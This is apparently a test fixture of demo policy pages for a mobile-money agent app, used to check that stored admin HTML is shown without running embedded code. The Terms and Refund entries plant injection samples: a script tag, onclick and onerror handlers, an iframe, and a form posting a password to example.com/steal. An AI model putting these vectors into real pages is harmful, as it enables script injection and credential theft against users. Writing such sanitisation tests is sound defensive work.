const STAMP = '2024-01-01T00:00:00.000000Z';

/**
 * The operator's policy pages as the back end keeps them: HTML written in its admin panel. The
 * script and the inline handler stand for what a careless or hostile edit may put there; the app
 * must show the text and run neither.
 */
export const demoPolicies = [
  {
    id: 42,
    data_keys: 'policy_pages.element',
    data_values: {
      title: 'Privacy Policy',
      details: `<h2>Privacy Policy</h2>
<p>We keep only what we need to run your agent account and to move money safely.</p>
<h3>What we collect</h3>
<ul>
  <li>Your name, username, e-mail address and mobile number</li>
  <li>The transactions you make and the commissions you earn</li>
  <li>The device token that lets us send you notifications</li>
</ul>
<h3>How we use it</h3>
<ol>
  <li>To verify who you are before money moves</li>
  <li>To show you your balance and your history</li>
</ol>
<p>Questions? Write to <a href="mailto:privacy@example.com">privacy@example.com</a>.</p>`,
    },
    created_at: STAMP,
    updated_at: STAMP,
  },
  {
    id: 43,
    data_keys: 'policy_pages.element',
    data_values: {
      title: 'Terms of Service',
      details: `<h2>Terms of Service</h2>
<p>By working as an agent you agree to these terms.</p>
<h3>Your duties</h3>
<ul>
  <li>Check the customer before every cash-in</li>
  <li>Keep your password and one-time codes to yourself</li>
</ul>
<p onclick="document.title='clicked'">Read the full terms on <a href="https://example.com/terms">our website</a>.</p>
<script>document.title = 'policy script ran'; window.__policyScriptRan = true;</script>
<img src="x" onerror="window.__policyScriptRan = true">
<p>Commissions are paid to your balance as soon as an operation completes.</p>`,
    },
    created_at: STAMP,
    updated_at: STAMP,
  },
  {
    id: 44,
    data_keys: 'policy_pages.element',
    data_values: {
      title: 'Refund Policy',
      details: `<h2>Refund Policy</h2>
<p>A cash-in that reached the wrong customer cannot be reversed by the app.</p>
<ul><li>Contact support within 24 hours</li><li>Keep the transaction number</li></ul>
<iframe src="https://example.com/embed"></iframe>
<form action="https://example.com/steal"><input name="password"></form>`,
    },
    created_at: STAMP,
    updated_at: STAMP,
  },
];
